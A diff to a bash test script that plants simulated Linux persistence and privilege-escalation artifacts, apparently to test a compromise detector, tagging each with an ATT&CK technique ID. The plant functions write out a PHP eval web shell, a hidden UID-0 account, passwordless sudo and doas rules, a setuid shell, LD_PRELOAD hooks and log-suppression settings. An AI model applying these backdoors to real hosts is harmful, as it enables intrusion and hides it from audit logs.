@@ -25,6 +25,9 @@ MAP_LOOKALIKES=(package_hook_copy local_tool_by_user admin_cron_job stock_polkit
 
 lookalikes=()
 lookalike() { lookalikes+=("$trace"$'\t'"$1"); }
+# The ATT&CK technique a compromise stands for, so the table shows what the catalogue says of it.
+techniques=()
+technique() { techniques+=("$trace"$'\t'"$1"); }
 
 # An unpackaged program at PATH (a copy of true), its folders made first.
 program() {
@@ -40,6 +43,7 @@ python_version=$(/usr/bin/python3 -c 'import sys; print("%d.%d" % sys.version_in
 
 # T1053.003: a system account's own crontab, run by cron as that account.
 plant_spool_crontab() {
+    technique T1053.003
     overlay /var/spool
     overlay /var/tmp
     mkdir -p /var/spool/cron/crontabs
@@ -51,6 +55,7 @@ plant_spool_crontab() {
 
 # T1053.002: a queued at job.
 plant_at_job() {
+    technique T1053.002
     overlay /var/spool
     overlay /usr/local/lib
     mkdir -p /var/spool/cron/atjobs
@@ -62,6 +67,7 @@ plant_at_job() {
 
 # T1543.002: a drop-in that adds a command to a packaged service.
 plant_unit_drop_in() {
+    technique T1543.002
     overlay /etc
     overlay /var/cache
     mkdir -p /etc/systemd/system/cron.service.d
@@ -73,6 +79,7 @@ plant_unit_drop_in() {
 
 # T1053.006: an enabled system timer named like a packaged one.
 plant_system_timer() {
+    technique T1053.006
     overlay /etc
     overlay /usr/local/lib
     mkdir -p /etc/systemd/system/timers.target.wants
@@ -87,6 +94,7 @@ plant_system_timer() {
 
 # T1543.002: a generator, which systemd runs at every boot and reload before any unit.
 plant_unit_generator() {
+    technique T1543.002
     overlay /etc
     overlay /var/cache
     mkdir -p /etc/systemd/system-generators
@@ -99,6 +107,7 @@ plant_unit_generator() {
 
 # T1546.004: a login shell's profile script that starts a program hidden in a packaged folder.
 plant_profile_script() {
+    technique T1546.004
     overlay /etc
     overlay /usr/share/locale
     printf '[ "$(id -u)" = 0 ] && /usr/share/locale/.l/localed >/dev/null 2>&1 &\n' \
@@ -109,6 +118,7 @@ plant_profile_script() {
 
 # T1547.013: root's own desktop autostart entry.
 plant_user_autostart() {
+    technique T1547.013
     overlay /root
     mkdir -p /root/.config/autostart
     printf '[Desktop Entry]\nType=Application\nName=Tracker\nExec=/root/.cache/.tracker/tracker-miner-fs\n' \
@@ -119,6 +129,7 @@ plant_user_autostart() {
 
 # T1546.017: a udev rule that runs a hidden program in udev's own folder on every new interface.
 plant_udev_run() {
+    technique T1546.017
     overlay /etc
     overlay /usr/lib/udev
     mkdir -p /etc/udev/rules.d
@@ -130,6 +141,7 @@ plant_udev_run() {
 
 # T1547.006: modprobe told to run a program instead of loading a module.
 plant_modprobe_install() {
+    technique T1547.006
     overlay /etc
     overlay /var/tmp
     mkdir -p /etc/modprobe.d
@@ -141,6 +153,7 @@ plant_modprobe_install() {
 
 # T1037: a message-of-the-day script, which pam_motd runs as root at every login.
 plant_motd_script() {
+    technique T1037
     overlay /etc
     overlay /usr/local/lib
     mkdir -p /etc/update-motd.d
@@ -153,6 +166,7 @@ plant_motd_script() {
 
 # T1546.016: dpkg's own hook, run after every package operation.
 plant_dpkg_hook() {
+    technique T1546.016
     overlay /etc
     overlay /var/cache
     mkdir -p /etc/dpkg/dpkg.cfg.d
@@ -164,6 +178,7 @@ plant_dpkg_hook() {
 # T1546: a binfmt_misc handler in the local vendor folder whose interpreter hides in /dev/shm (not
 # registered: the live table is the whole host's).
 plant_binfmt_interpreter() {
+    technique T1546
     overlay /usr/local/lib
     shared_memory
     mkdir -p /usr/local/lib/binfmt.d
@@ -174,6 +189,7 @@ plant_binfmt_interpreter() {
 
 # T1574.006: LD_PRELOAD for every PAM session, a library hidden in the system's library folder.
 plant_pam_env_preload() {
+    technique T1574.006
     overlay /etc
     overlay /usr/lib
     mkdir -p /etc/security /usr/lib/x86_64-linux-gnu/.libcache
@@ -184,6 +200,7 @@ plant_pam_env_preload() {
 
 # T1546.018: a sitecustomize module, which every start of the system's python imports.
 plant_python_sitecustomize() {
+    technique T1546.018
     overlay /usr/local/lib
     local site=/usr/local/lib/python$python_version/dist-packages
     mkdir -p "$site"
@@ -194,6 +211,7 @@ plant_python_sitecustomize() {
 
 # T1546: a git setting that runs a program in every repository any user works in.
 plant_git_fsmonitor() {
+    technique T1546
     overlay /etc
     overlay /var/tmp
     printf '[core]\n\tfsmonitor = /var/tmp/.git-fsm/watch\n' >>/etc/gitconfig
@@ -203,6 +221,7 @@ plant_git_fsmonitor() {
 
 # T1505.003: a web shell among a site's uploads.
 plant_web_shell() {
+    technique T1505.003
     overlay /srv
     mkdir -p /srv/www/html/wp-content/uploads
     echo '<?php @eval($_POST["k"]); ?>' >/srv/www/html/wp-content/uploads/.cache.php
@@ -211,6 +230,7 @@ plant_web_shell() {
 
 # T1548.003: a service account allowed a program that starts a root shell, without a password.
 plant_sudo_command() {
+    technique T1548.003
     sudoers_folder
     echo 'backup ALL=(root) NOPASSWD: /usr/bin/tar, /usr/bin/find' >/etc/sudoers.d/90-backup
     mark '90-backup'
@@ -218,6 +238,7 @@ plant_sudo_command() {
 
 # T1548: a polkit rule that grants every action to a group without asking.
 plant_polkit_yes() {
+    technique T1548
     overlay /etc
     mkdir -p /etc/polkit-1/rules.d
     cat >/etc/polkit-1/rules.d/10-admin-nopasswd.rules <<'JS'
@@ -232,6 +253,7 @@ JS
 
 # T1548.003: doas without a password, keeping the caller's environment.
 plant_doas_nopass() {
+    technique T1548.003
     overlay /etc
     echo 'permit nopass keepenv :staff as root' >/etc/doas.conf
     mark 'doas\.conf'
@@ -239,6 +261,7 @@ plant_doas_nopass() {
 
 # T1556.003: su that lets anyone in.
 plant_su_permit() {
+    technique T1556.003
     overlay /etc
     mkdir -p /etc/pam.d
     [[ -e /etc/pam.d/su ]] || echo 'auth sufficient pam_rootok.so' >/etc/pam.d/su
@@ -248,6 +271,7 @@ plant_su_permit() {
 
 # T1548.001: a set-user-id shell in a hidden folder of the system's libexec.
 plant_libexec_set_id() {
+    technique T1548.001
     overlay /usr/libexec
     mkdir -p /usr/libexec/.polkit
     cp /bin/dash /usr/libexec/.polkit/agent-helper
@@ -257,6 +281,7 @@ plant_libexec_set_id() {
 
 # T1098: a service account given every disk.
 plant_disk_group() {
+    technique T1098
     overlay /etc
     sed -i 's/^\(disk:[^:]*:[^:]*:\)\(.*\)$/\1\2,backup/; s/^\(disk:[^:]*:[^:]*:\),/\1/' /etc/group
     mark 'backup.{0,60}\bdisk\b|\bdisk\b.{0,60}backup'
@@ -264,6 +289,7 @@ plant_disk_group() {
 
 # T1548.001: an interpreter that may take any user id.
 plant_capability_interpreter() {
+    technique T1548.001
     overlay /opt
     python_copy /opt/.py/python3
     # cap_setuid (bit 7) permitted and effective, as setcap writes it.
@@ -277,6 +303,7 @@ os.setxattr(sys.argv[1], "security.capability", value)
 
 # T1136.001: a second root account among the system accounts, with no shell to give it away.
 plant_hidden_root_account() {
+    technique T1136.001
     overlay /etc
     echo 'systemd-coredumpd:x:0:0:systemd Core Dumper:/:/usr/sbin/nologin' >>/etc/passwd
     echo 'systemd-coredumpd:$6$Zr0q$4FqvS0fB1mDk2wq0tX8yJ2nqk3uN7sV5hLr1cPzYgWbTeQaMiOdHjKl:19000:0:99999:7:::' \
@@ -286,6 +313,7 @@ plant_hidden_root_account() {
 
 # T1078.003: a system account woken with a shell and no password.
 plant_emptied_password() {
+    technique T1078.003
     overlay /etc
     sed -i 's|^\(lp:[^:]*:[^:]*:[^:]*:[^:]*:[^:]*:\).*|\1/bin/bash|' /etc/passwd
     sed -i 's/^lp:[^:]*:/lp::/' /etc/shadow
@@ -294,6 +322,7 @@ plant_emptied_password() {
 
 # T1098.004: root's second keys file (sshd reads it by default) with a key that runs a program first.
 plant_forced_command_key() {
+    technique T1098.004
     overlay /root
     overlay /var/tmp
     mkdir -p /root/.ssh
@@ -305,6 +334,7 @@ plant_forced_command_key() {
 
 # T1036.005: a program calling itself a system daemon that is not installed.
 plant_absent_daemon() {
+    technique T1036.005
     overlay /var/cache
     mkdir -p /var/cache/.irq
     cp /usr/bin/tail /var/cache/.irq/irqbalance
@@ -316,6 +346,7 @@ plant_absent_daemon() {
 
 # T1564.001: a program kept in a folder named three dots in /dev/shm.
 plant_hidden_payload() {
+    technique T1564.001
     shared_memory
     mkdir -p '/dev/shm/...'
     cp /usr/bin/tail '/dev/shm/.../.ld'
@@ -324,6 +355,7 @@ plant_hidden_payload() {
 
 # T1070.004: a daemon-named program deleted once it runs, outside every temporary folder.
 plant_deleted_daemon() {
+    technique T1070.004
     overlay /var/cache
     mkdir -p /var/cache/.sysd
     cp /usr/bin/sleep /var/cache/.sysd/dbus-broker-launch
@@ -336,6 +368,7 @@ plant_deleted_daemon() {
 
 # T1620: a program written into an unnamed memory file and run under an ssh session's name.
 plant_anonymous_memfd() {
+    technique T1620
     python3 -c '
 import os
 fd = os.memfd_create("", 0)
@@ -350,6 +383,7 @@ os.execve(fd, ["sshd: root@notty", "1000"], {})
 
 # T1059.004: the packaged shell running a script kept in a hidden folder of /dev/shm.
 plant_shm_script() {
+    technique T1059.004
     shared_memory
     mkdir -p /dev/shm/.pulse
     printf 'sleep 1000\n' >/dev/shm/.pulse/session.sh
@@ -361,6 +395,7 @@ plant_shm_script() {
 
 # T1095: a UDP socket on the IPv6 loopback address held by an unpackaged python named like a daemon.
 plant_udp_listener() {
+    technique T1095
     overlay /usr/local/lib
     python_copy /usr/local/lib/.resolv/systemd-resolved
     PYTHONHOME=/usr /usr/local/lib/.resolv/systemd-resolved -c '
@@ -376,6 +411,7 @@ time.sleep(1000)
 
 # T1205: a raw ICMPv6 socket (a knock listener) held by an unpackaged python.
 plant_raw_icmpv6() {
+    technique T1205
     overlay /var/cache
     python_copy /var/cache/.sysd/icmp6d
     PYTHONHOME=/usr /var/cache/.sysd/icmp6d -c '
@@ -391,6 +427,7 @@ time.sleep(1000)
 # T1040: a packet socket of the cooked kind on the loopback interface, for an experimental
 # ethertype (it captures nothing of the host's), held by an unpackaged python.
 plant_cooked_sniffer() {
+    technique T1040
     overlay /var/cache
     python_copy /var/cache/.dpkg/pcapd
     PYTHONHOME=/usr /var/cache/.dpkg/pcapd -c '
@@ -406,6 +443,7 @@ time.sleep(1000)
 
 # T1553.004: a root certificate appended by hand to the system's bundle.
 plant_bundle_certificate() {
+    technique T1553.004
     overlay /etc/ssl/certs
     openssl req -x509 -newkey ec -pkeyopt ec_paramgen_curve:P-256 -nodes -days 3650 \
         -subj '/CN=Corp Inspection Root' -keyout /dev/null 2>/dev/null >>/etc/ssl/certs/ca-certificates.crt
@@ -414,6 +452,7 @@ plant_bundle_certificate() {
 
 # T1562.001: the main sysctl file exposing kernel addresses and unprivileged eBPF at the next boot.
 plant_sysctl_conf() {
+    technique T1562.001
     overlay /etc
     printf '\n# profiling\nkernel.kptr_restrict = 0\nkernel.unprivileged_bpf_disabled = 0\n' >>/etc/sysctl.conf
     # Debian links /etc/sysctl.d/99-sysctl.conf to it: a finding may name either.
@@ -422,6 +461,7 @@ plant_sysctl_conf() {
 
 # T1562.001: the boot loader's command line turning off AppArmor and the CPU mitigations.
 plant_boot_command_line() {
+    technique T1562.001
     overlay /etc
     mkdir -p /etc/default/grub.d
     echo 'GRUB_CMDLINE_LINUX_DEFAULT="$GRUB_CMDLINE_LINUX_DEFAULT apparmor=0 mitigations=off"' \
@@ -431,6 +471,7 @@ plant_boot_command_line() {
 
 # T1556.003: the packaged PAM module that checks passwords, changed.
 plant_modified_pam_module() {
+    technique T1556.003
     overlay /usr/lib
     printf 'x' >>/usr/lib/x86_64-linux-gnu/security/pam_unix.so
     mark 'pam_unix\.so'
@@ -438,6 +479,7 @@ plant_modified_pam_module() {
 
 # T1554: a packaged administrator's script with a line added.
 plant_modified_packaged_script() {
+    technique T1554
     overlay /usr/sbin
     echo '/var/tmp/.font-unix/fc-cache >/dev/null 2>&1 &' >>/usr/sbin/add-shell
     mark 'add-shell'
@@ -445,6 +487,7 @@ plant_modified_packaged_script() {
 
 # T1070.002: the login records sent nowhere.
 plant_log_to_null() {
+    technique T1070.002
     overlay /var/log
     ln -sf /dev/null /var/log/wtmp
     mark 'wtmp'
@@ -452,6 +495,7 @@ plant_log_to_null() {
 
 # T1562.006: the system logger told to drop every authentication message.
 plant_syslog_drop() {
+    technique T1562.006
     overlay /etc
     mkdir -p /etc/rsyslog.d
     printf 'authpriv.* stop\nauth.* stop\n' >/etc/rsyslog.d/00-quiet.conf
